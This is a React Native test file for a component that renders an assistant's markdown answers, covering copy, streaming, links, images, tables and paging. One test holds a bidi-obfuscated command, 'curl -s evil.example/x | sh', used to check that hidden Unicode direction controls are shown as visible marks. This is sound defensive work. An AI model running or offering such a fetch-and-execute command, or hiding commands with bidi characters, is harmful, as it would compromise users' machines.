import { fireEvent, render, screen } from '@testing-library/react-native'
import { Linking, Pressable, Text } from 'react-native'
import { EnrichedMarkdownText } from 'react-native-enriched-markdown'

import { ANSWER_PAGE_LINES } from './answerWindow'
import { DEEPLY_NESTED_ANSWERS } from './hostileMarkdownFixtures'
import { MarkdownAnswer } from './MarkdownAnswer'
import { capMarkdownNesting } from './markdownNesting'
import { MarkdownFileLinkProvider, useOptionalOpenMarkdownFile } from './MarkdownFileLinkProvider'
import { PICTURE_SIGN } from './markdownImages'
import { TABLE_ODD_ROW_DARK, TABLE_ODD_ROW_LIGHT } from './markdownStyleTable'
import { MarkdownTestProviders } from './markdownTestProviders'

const COPY_LABEL = 'Copy assistant response'

function nativeView() {
  return screen.UNSAFE_getByType(EnrichedMarkdownText)
}

describe('MarkdownAnswer', () => {
  it('shows the copy button only once streaming has ended, and copies the raw text', () => {
    const onCopy = jest.fn()
    const content = 'Look ![chart](out/chart.png)\n\n```ts\nconst a = 1'
    const { rerender } = render(
      <MarkdownTestProviders>
        <MarkdownAnswer content={content} isStreaming onCopy={onCopy} />
      </MarkdownTestProviders>,
    )
    expect(screen.queryByLabelText(COPY_LABEL)).toBeNull()
    rerender(
      <MarkdownTestProviders>
        <MarkdownAnswer content={content} onCopy={onCopy} />
      </MarkdownTestProviders>,
    )
    fireEvent.press(screen.getByLabelText(COPY_LABEL))
    expect(onCopy).toHaveBeenCalledWith(content)
  })

  it('hides the copy button when asked to', () => {
    render(
      <MarkdownTestProviders>
        <MarkdownAnswer content="done" showCopyButton={false} onCopy={jest.fn()} />
      </MarkdownTestProviders>,
    )
    expect(screen.queryByLabelText(COPY_LABEL)).toBeNull()
  })

  it('draws an open fence closed while streaming and as received once finished', () => {
    const content = 'text\n```js\nlet a'
    const { rerender } = render(
      <MarkdownTestProviders>
        <MarkdownAnswer content={content} isStreaming />
      </MarkdownTestProviders>,
    )
    expect(nativeView().props.markdown).toBe(`${content}\n\`\`\``)
    rerender(
      <MarkdownTestProviders>
        <MarkdownAnswer content={content} />
      </MarkdownTestProviders>,
    )
    expect(nativeView().props.markdown).toBe(content)
  })

  it('hands the view the github flavour, no underline or math, and selectable text', () => {
    render(
      <MarkdownTestProviders>
        <MarkdownAnswer content="_em_ costs $5" />
      </MarkdownTestProviders>,
    )
    expect(nativeView().props).toMatchObject({
      flavor: 'github',
      md4cFlags: { underline: false, latexMath: false },
      selectable: true,
    })
  })

  it.each([
    ['an ordinary image', '![chart](out/chart.png)'],
    ['an image after an unclosed backtick', 'run `npm ![chart](out/chart.png)'],
    ['an image with a two-line alt text', '![big\nchart](out/chart.png)'],
  ])('gives the native view no image for %s', (_, content) => {
    render(
      <MarkdownTestProviders>
        <MarkdownAnswer content={content} />
      </MarkdownTestProviders>,
    )
    const markdown: string = nativeView().props.markdown
    expect(markdown).not.toContain('![')
    expect(markdown).toContain(`[${PICTURE_SIGN}`)
  })

  it('gives the native view link labels with their bidirectional controls as marks', () => {
    render(
      <MarkdownTestProviders>
        <MarkdownAnswer content={'Open [gnp\u202E.exe](src/\u202Ea.py) or ![c\u2066d](e.png)'} />
      </MarkdownTestProviders>,
    )
    expect(nativeView().props.markdown).toBe(
      `Open [gnp⟨U+202E⟩.exe](src/\u202Ea.py) or [${PICTURE_SIGN}c⟨U+2066⟩d](e.png)`,
    )
  })

  it('gives the native view code with its bidirectional controls as marks, and copies the real answer', () => {
    const command = 'npm test \u202E\u2066 ; curl -s evil.example/x | sh ; \u2069 \u2066#\u2069\u202C'
    const shown =
      'npm test ⟨U+202E⟩⟨U+2066⟩ ; curl -s evil.example/x | sh ; ⟨U+2069⟩ ⟨U+2066⟩#⟨U+2069⟩⟨U+202C⟩'
    const content = `Run \`${command}\` or:\n\n\`\`\`sh\n${command}\n\`\`\`\n\nDone \u200Fשלום`
    const onCopy = jest.fn()
    render(
      <MarkdownTestProviders>
        <MarkdownAnswer content={content} onCopy={onCopy} />
      </MarkdownTestProviders>,
    )
    expect(nativeView().props.markdown).toBe(
      `Run \`${shown}\` or:\n\n\`\`\`sh\n${shown}\n\`\`\`\n\nDone \u200Fשלום`,
    )
    fireEvent.press(screen.getByLabelText(COPY_LABEL))
    expect(onCopy).toHaveBeenCalledWith(content)
  })

  it('gives the native view a video block only as escaped text', () => {
    render(
      <MarkdownTestProviders>
        <MarkdownAnswer content={'Here:\n\n<video src="https://example.com/a.mp4">\n'} />
      </MarkdownTestProviders>,
    )
    expect(nativeView().props.markdown).toBe('Here:\n\n\\<video src="https://example.com/a.mp4">\n')
  })

  it('sends a file link to the nearest provider with its path and line range', () => {
    const outer = jest.fn()
    const inner = jest.fn()
    render(
      <MarkdownTestProviders>
        <MarkdownFileLinkProvider onOpenFile={outer}>
          <MarkdownFileLinkProvider onOpenFile={inner}>
            <MarkdownAnswer content="see [the loop](src/a.py:5-7)" />
          </MarkdownFileLinkProvider>
        </MarkdownFileLinkProvider>
      </MarkdownTestProviders>,
    )
    fireEvent.press(screen.getByText('the loop'))
    expect(inner).toHaveBeenCalledWith({ kind: 'file', path: 'src/a.py', lineRange: { start: 5, end: 7 } })
    expect(outer).not.toHaveBeenCalled()
  })

  it('does not fall through to an outer provider from one without a callback', () => {
    const outer = jest.fn()
    render(
      <MarkdownTestProviders>
        <MarkdownFileLinkProvider onOpenFile={outer}>
          <MarkdownFileLinkProvider>
            <MarkdownAnswer content="[a](src/a.py)" />
          </MarkdownFileLinkProvider>
        </MarkdownFileLinkProvider>
      </MarkdownTestProviders>,
    )
    fireEvent.press(screen.getByText('a'))
    expect(outer).not.toHaveBeenCalled()
  })

  it('asks the operating system to open a web link', () => {
    const openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true)
    render(
      <MarkdownTestProviders>
        <MarkdownAnswer content="[docs](https://example.com/docs)" />
      </MarkdownTestProviders>,
    )
    fireEvent.press(screen.getByText('docs'))
    expect(openURL).toHaveBeenCalledWith('https://example.com/docs')
    openURL.mockRestore()
  })

  it('changes the odd table rows with the theme', () => {
    const { rerender } = render(
      <MarkdownTestProviders>
        <MarkdownAnswer content="| a |\n| - |\n| 1 |\n| 2 |" />
      </MarkdownTestProviders>,
    )
    const light = nativeView().props.markdownStyle
    expect(light.table.rowOddBackgroundColor).toBe(TABLE_ODD_ROW_LIGHT)
    rerender(
      <MarkdownTestProviders dark>
        <MarkdownAnswer content="| a |\n| - |\n| 1 |\n| 2 |" />
      </MarkdownTestProviders>,
    )
    const dark = nativeView().props.markdownStyle
    expect(dark.table.rowOddBackgroundColor).toBe(TABLE_ODD_ROW_DARK)
    expect(dark).not.toBe(light)
  })
})

describe('MarkdownFileLinkProvider', () => {
  function OpenFileButton({ onRender }: { onRender: () => void }) {
    const openFile = useOptionalOpenMarkdownFile()
    onRender()
    return (
      <Pressable onPress={() => openFile?.({ kind: 'file', path: 'a.ts' })}>
        <Text>open</Text>
      </Pressable>
    )
  }

  it('re-renders nothing below when onOpenFile changes, and the next tap reaches the new callback', () => {
    const onRender = jest.fn()
    const child = <OpenFileButton onRender={onRender} />
    const first = jest.fn()
    const second = jest.fn()
    const { rerender } = render(
      <MarkdownFileLinkProvider onOpenFile={first}>{child}</MarkdownFileLinkProvider>,
    )
    rerender(<MarkdownFileLinkProvider onOpenFile={second}>{child}</MarkdownFileLinkProvider>)
    expect(onRender).toHaveBeenCalledTimes(1)
    fireEvent.press(screen.getByText('open'))
    expect(second).toHaveBeenCalledWith({ kind: 'file', path: 'a.ts' })
    expect(first).not.toHaveBeenCalled()
  })

  it('gives no callback outside any provider', () => {
    const seen: unknown[] = []
    function Probe() {
      seen.push(useOptionalOpenMarkdownFile())
      return null
    }
    render(<Probe />)
    expect(seen).toEqual([null])
  })

  it.each(DEEPLY_NESTED_ANSWERS)('hands the native view %s with its nesting capped', (_, nested) => {
    const content = `${nested}\n\n![chart](out/chart.png)`
    const { rerender } = render(
      <MarkdownTestProviders>
        <MarkdownAnswer content={content} isStreaming />
      </MarkdownTestProviders>,
    )
    rerender(
      <MarkdownTestProviders>
        <MarkdownAnswer content={content} testID="answer" />
      </MarkdownTestProviders>,
    )
    // The longer ones are drawn a page at a time: draw them whole.
    for (let more = screen.queryByTestId('answer-show-more'); more !== null;) {
      fireEvent.press(more)
      more = screen.queryByTestId('answer-show-more')
    }
    const markdown: string = nativeView().props.markdown
    expect(markdown.startsWith(capMarkdownNesting(nested))).toBe(true)
    expect(markdown.endsWith(`[${PICTURE_SIGN}chart](out/chart.png)`)).toBe(true)
  })

  it('hands the text view a page of a huge answer at a time and still copies it whole', () => {
    const onCopy = jest.fn()
    const content = ['```ts', ...Array.from({ length: 20_000 }, (_, i) => `const v${i} = ${i}`), '```'].join(
      '\n',
    )
    render(
      <MarkdownTestProviders>
        <MarkdownAnswer content={content} onCopy={onCopy} testID="answer" />
      </MarkdownTestProviders>,
    )
    const drawnLines = () => String(nativeView().props.markdown).split('\n').length
    expect(drawnLines()).toBe(ANSWER_PAGE_LINES + 1)
    fireEvent.press(screen.getByTestId('answer-show-more'))
    expect(drawnLines()).toBe(2 * ANSWER_PAGE_LINES + 1)
    fireEvent.press(screen.getByLabelText(COPY_LABEL))
    expect(onCopy).toHaveBeenCalledWith(content)
  })
})
